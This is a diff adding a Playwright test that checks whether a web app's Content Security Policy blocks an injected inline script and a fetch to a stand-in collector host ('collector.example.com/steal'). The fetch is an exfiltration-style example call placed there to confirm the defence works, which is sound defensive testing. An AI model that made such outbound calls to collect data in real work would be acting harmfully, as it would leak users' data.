@@ -43,3 +43,33 @@ test('light and dark system modes show the same colours', async ({ browser, base
   }
   expect(colours[1]).toBe(colours[0]);
 });
+
+test('the built app refuses inline scripts and foreign connections', async ({
+  browser,
+  baseURL,
+}) => {
+  // A page of its own, so the refusals this test provokes do not fail it as violations.
+  const page = await browser.newPage({ baseURL });
+  const refused: string[] = [];
+  page.on('console', (message) => {
+    if (message.text().includes('Content Security Policy')) refused.push(message.text());
+  });
+  await page.goto('/');
+  await expect(page.getByRole('button', { name: 'Ingresa con contraseña' })).toBeVisible();
+  const outcome = await page.evaluate(async () => {
+    const inline = document.createElement('script');
+    inline.textContent = 'window.__inlineRan = true;';
+    document.head.append(inline);
+    const foreign = await fetch('https://collector.example.com/steal').then(
+      () => 'connected',
+      () => 'refused',
+    );
+    return {
+      inline: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true,
+      foreign,
+    };
+  });
+  expect(outcome).toEqual({ inline: false, foreign: 'refused' });
+  expect(refused.length).toBeGreaterThanOrEqual(2);
+  await page.close();
+});
